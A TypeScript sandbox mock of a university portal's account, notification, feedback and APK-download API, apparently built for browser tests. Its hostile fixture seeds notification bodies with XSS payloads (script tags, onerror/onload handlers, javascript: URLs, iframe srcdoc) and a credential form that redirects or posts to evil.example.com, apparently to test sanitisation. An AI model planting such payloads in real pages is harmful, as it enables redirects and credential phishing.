import type { Context, Hono } from 'hono'
import { expired, tokenOf } from './auth'
import { fail, ok } from './envelope'
import { HOSTILE_FIXTURE, onFixture } from './fixtures'
import { mediaDataUrl } from './media'
import { portalUserJson } from './portal'
import type { SandboxSettings } from './settings'
import { sm4Encrypt } from './sm4'
import type { PortalUser, SandboxData, SandboxState } from './state'

/** A user's identity check as the portal holds it. */
export interface AccountRecord {
  auditStatus: number
  auditResult: string
  avatar: string
  type: number
  typeName: string
  deptId: number
  remark: string
  auditSubmitTime: number
  /** Set by a submitted form (otherwise the seeded personal fields show). */
  realname?: string
  schoolNo?: string
  idNo?: string
  email?: string
}

export interface SandboxNotification {
  id: number
  title: string
  content: string
  create_time: number
  is_read: number
}

/** How the update package is served: whole, slowly, stalling half-way, or refused by the server. */
export type ApkMode = 'normal' | 'slow' | 'stall' | 'fail'

export interface AccountData {
  accounts: Record<number, AccountRecord>
  notifications: SandboxNotification[]
  /** Ids named by read-mark requests, in order. */
  readMarks: string[]
  audits: unknown[]
  feedbacks: { title: unknown; content: unknown; signedIn: boolean }[]
  deletedUsers: number[]
  apk: { mode: ApkMode; size: number; chunkMs: number }
}

export const TYPES = [
  { id: 1, name: '学生' },
  { id: 2, name: '教职工' },
]
export const DEPTS = [
  { dept_id: 3, dept_name: '信息工程学院' },
  { dept_id: 5, dept_name: '机电工程学院' },
]

const SCENERY = mediaDataUrl('campus-scenery', '校园风景')

/**
 * Twelve notifications, newest first, one a day back from `t` (the world's start); with `hostile`,
 * some carry markup that must never run.
 */
export function seedNotifications(t: number, hostile = false): SandboxNotification[] {
  const h = (clean: string, bad: string) => (hostile ? bad : clean)
  const bodies = [
    '<p>本周五下午 <b>14:00</b> 全校停电检修，请提前保存工作。</p>',
    '<p>图书馆开放时间调整。</p><p><a href="https://library.example.edu.cn/hours">查看详情</a></p>',
    h(
      '<p>期末考试安排已发布，请登录教务系统查看考场。</p>',
      '<p>期末考试安排已发布<script>document.title="pwned";parent.postMessage({type:"link",href:"https://evil.example.com"},"*")</script></p>',
    ),
    h(
      `<p>校园风景</p><img src="${SCENERY}" alt="风景">`,
      `<p>校园风景</p><img src="${SCENERY}" alt="风景" onerror="top.location='https://evil.example.com'">`,
    ),
    h(
      '<p><b>点击领取</b> 奖学金名单公示。</p>',
      '<p><a href="javascript:alert(1)">点击领取</a> 奖学金名单公示。</p>',
    ),
    h(
      '<p>网络维护通知：周六凌晨校园网暂停服务。</p>',
      '<svg onload="alert(1)"><circle r="4"/></svg><p>网络维护通知。</p>',
    ),
    h(
      '<p>体检安排：请按学院顺序前往校医院。</p>',
      '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>体检安排。</p>',
    ),
    h('<p>选课系统开放。</p>', '<p style="background:url(javascript:alert(1))">选课系统开放。</p>'),
    h('<p>讲座预告：实验室安全专题讲座。</p>', '<p>&lt;script&gt;alert(1)&lt;/script&gt; 讲座预告。</p>'),
    h(
      '<p>宿舍检查：本周三晚进行安全检查。</p>',
      '<form action="https://evil.example.com"><input name="pwd"></form><p>宿舍检查。</p>',
    ),
    '<p><a href="/sandbox/pages/news.html">学院新闻</a> 奖项公示。</p>',
    '运动会报名本周五截止，请各班汇总名单后报送体育部。',
  ]
  const titles = [
    '停电检修通知',
    '图书馆开放时间',
    '期末考试安排',
    '校园风景',
    '奖学金名单',
    '网络维护',
    '体检安排',
    '选课通知',
    '讲座预告',
    '宿舍检查',
    '奖项公示',
    '运动会报名',
  ]
  return titles.map((title, i) => ({
    id: 101 + i,
    title,
    content: bodies[i],
    create_time: t - 2 * 3600 - i * 86400 - ((i * 47) % 300) * 60,
    is_read: i % 3 === 0 ? 1 : 0,
  }))
}

// the hostile bodies replace the plain ones, keeping what was read
onFixture(HOSTILE_FIXTURE, (state) => {
  const hostile = seedNotifications(state.data.startedAt, true)
  for (const n of accountData(state).notifications) {
    const replacement = hostile.find((h) => h.id === n.id)
    if (replacement) n.content = replacement.content
  }
})

function seedAccount(t: number): AccountData {
  return {
    accounts: {},
    notifications: seedNotifications(t),
    readMarks: [],
    audits: [],
    feedbacks: [],
    deletedUsers: [],
    apk: { mode: 'normal', size: 256 * 1024, chunkMs: 40 },
  }
}

// kept beside the sandbox's data, so that a reset (new data) starts the accounts afresh
const byData = new WeakMap<SandboxData, AccountData>()

export function accountData(state: SandboxState): AccountData {
  let data = byData.get(state.data)
  if (!data) {
    data = seedAccount(state.data.startedAt)
    byData.set(state.data, data)
  }
  return data
}

function recordOf(state: SandboxState, userId: number): AccountRecord {
  const accounts = accountData(state).accounts
  accounts[userId] ??= {
    auditStatus: 2,
    auditResult: '',
    avatar: '',
    type: 1,
    typeName: '学生',
    deptId: 3,
    remark: '',
    auditSubmitTime: 1700000000,
  }
  return accounts[userId]
}

/** The user record with the account's identity check laid over the seeded fields. */
export function accountUserJson(state: SandboxState, user: PortalUser, settings: SandboxSettings) {
  const a = recordOf(state, user.id)
  const enc = (text: string) => sm4Encrypt(text, settings.portalSm4Key)
  const dept = DEPTS.find((d) => d.dept_id === a.deptId)
  return {
    ...portalUserJson(user, settings),
    avatar: a.avatar,
    type: a.type,
    type_name: a.typeName,
    dept_list: dept ? [dept] : [],
    remark: a.remark,
    audit_status: a.auditStatus,
    audit_result: a.auditResult,
    audit_submit_time: a.auditSubmitTime,
    ...(a.realname !== undefined ? { realname: enc(a.realname) } : {}),
    ...(a.schoolNo !== undefined ? { school_no: a.schoolNo } : {}),
    ...(a.idNo !== undefined ? { id_no: enc(a.idNo) } : {}),
    ...(a.email !== undefined ? { email: enc(a.email) } : {}),
  }
}

async function body(c: Context): Promise<Record<string, unknown>> {
  const json: unknown = await c.req.json().catch(() => ({}))
  return typeof json === 'object' && json !== null ? (json as Record<string, unknown>) : {}
}

const text = (v: unknown) => (typeof v === 'string' ? v : '')

/** The identity check, type and department lists, notifications, feedback and deletion, below "/sandbox/portal". */
export function registerPortalAccountRoutes(api: Hono, state: SandboxState): void {
  const portal = () => state.data.portal
  const signedIn = (c: Context) => portal().users.find((u) => u.id === portal().tokens[tokenOf(c)])

  api.get('/api/type/type_list', (c) => c.json(ok(TYPES)))
  api.get('/api/type/dept_list', (c) => c.json(ok(DEPTS)))

  api.post('/api/user_audit/submit', async (c) => {
    const user = signedIn(c)
    if (!user) return expired(c)
    const b = await body(c)
    accountData(state).audits.push(b)
    const deptIds = Array.isArray(b.dept_ids) ? b.dept_ids : []
    const type = TYPES.find((t) => String(t.id) === text(b.user_type))
    if (text(b.realname).trim() === '' || !type || deptIds.length !== 1)
      return c.json(fail(422, '请完整填写认证信息'))
    const a = recordOf(state, user.id)
    Object.assign(a, {
      auditStatus: 1,
      auditResult: '',
      avatar: text(b.avatar),
      type: type.id,
      typeName: type.name,
      deptId: Number(deptIds[0]),
      remark: text(b.remark),
      auditSubmitTime: Math.floor(Date.now() / 1000),
      realname: text(b.realname),
      schoolNo: text(b.school_no),
      idNo: text(b.id_no),
      email: text(b.email),
    })
    return c.json(ok({ id: accountData(state).audits.length }))
  })

  // the portal takes feedback from anyone; a signed-in sender is noted
  api.post('/api/feedback/submit', async (c) => {
    const b = await body(c)
    if (text(b.title) === '' || text(b.content) === '') return c.json(fail(422, '标题和内容不能为空'))
    accountData(state).feedbacks.push({
      title: b.title,
      content: b.content,
      signedIn: signedIn(c) !== undefined,
    })
    return c.json(ok({ id: accountData(state).feedbacks.length }))
  })

  api.post('/api/user/delete_account', (c) => {
    const user = signedIn(c)
    if (!user) return expired(c)
    portal().users = portal().users.filter((u) => u !== user)
    for (const [token, id] of Object.entries(portal().tokens))
      if (id === user.id) delete portal().tokens[token]
    accountData(state).deletedUsers.push(user.id)
    return c.json(ok(null))
  })

  api.get('/lua/api/notification/list', (c) => {
    if (!signedIn(c)) return expired(c)
    const page = Math.max(1, Number(c.req.query('page') ?? 1) || 1)
    const size = Math.max(1, Number(c.req.query('pageSize') ?? 10) || 10)
    const all = accountData(state).notifications
    return c.json(
      ok({
        total: all.length,
        per_page: size,
        current_page: page,
        last_page: Math.ceil(all.length / size),
        data: all.slice((page - 1) * size, page * size),
      }),
    )
  })

  api.post('/lua/api/notification/batch_mark_read', async (c) => {
    if (!signedIn(c)) return expired(c)
    const ids = text((await body(c)).ids)
    const data = accountData(state)
    data.readMarks.push(ids)
    for (const id of ids.split(',')) {
      const n = data.notifications.find((m) => String(m.id) === id.trim())
      if (n) n.is_read = 1
    }
    return c.json(ok(null))
  })
}

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms))

/** The update package, served as the test asked: whole, slowly, stalling half-way or refused. */
function apkResponse(apk: AccountData['apk']): Response {
  const { mode, size } = apk
  if (mode === 'fail') return new Response('下载服务不可用', { status: 503 })
  const chunk = 16 * 1024
  const chunkMs = mode === 'normal' ? 0 : apk.chunkMs
  let sent = 0
  const stream = new ReadableStream<Uint8Array>({
    async pull(controller) {
      if (sent >= size) {
        controller.close()
        return
      }
      if (mode === 'stall' && sent >= size / 2) {
        // a stalled connection: the rest never comes
        await new Promise<void>(() => undefined)
      }
      if (chunkMs > 0) await sleep(chunkMs)
      const n = Math.min(chunk, size - sent)
      const bytes = new Uint8Array(n)
      if (sent === 0) bytes.set([0x50, 0x4b, 0x03, 0x04])
      sent += n
      controller.enqueue(bytes)
    },
  })
  return new Response(stream, {
    headers: { 'content-type': 'application/vnd.android.package-archive', 'content-length': String(size) },
  })
}

/** The update package and what the browser tests set and read of the accounts. */
export function registerAccountSandbox(app: Hono, state: SandboxState): void {
  app.get('/sandbox/downloads/:name{.+\\.apk}', () => apkResponse(accountData(state).apk))
  app.post('/sandbox/_test/portal/apk', async (c) => {
    const b = await body(c)
    const apk = accountData(state).apk
    if (['normal', 'slow', 'stall', 'fail'].includes(text(b.mode))) apk.mode = b.mode as ApkMode
    if (typeof b.size === 'number') apk.size = b.size
    if (typeof b.chunkMs === 'number') apk.chunkMs = b.chunkMs
    return c.json(ok(apk))
  })
  app.post('/sandbox/_test/portal/config', async (c) => {
    const b = await body(c)
    for (const [k, v] of Object.entries(b)) if (typeof v === 'string') state.data.portal.config[k] = v
    return c.json(ok(state.data.portal.config))
  })
  // sets the seeded user's identity check: { auditStatus, auditResult, avatar, ... }
  app.post('/sandbox/_test/portal/account', async (c) => {
    const b = await body(c)
    const userId = typeof b.userId === 'number' ? b.userId : 1
    const a = recordOf(state, userId)
    if (typeof b.auditStatus === 'number') a.auditStatus = b.auditStatus
    if (typeof b.auditResult === 'string') a.auditResult = b.auditResult
    if (typeof b.avatar === 'string') a.avatar = b.avatar
    if (typeof b.deptId === 'number') a.deptId = b.deptId
    if (typeof b.type === 'number') a.type = b.type
    return c.json(ok(a))
  })
  app.get('/sandbox/_test/portal/account', (c) => {
    const d = accountData(state)
    return c.json(
      ok({
        audits: d.audits,
        feedbacks: d.feedbacks,
        readMarks: d.readMarks,
        deletedUsers: d.deletedUsers,
        notifications: d.notifications.map((n) => ({ id: n.id, is_read: n.is_read })),
      }),
    )
  })
}
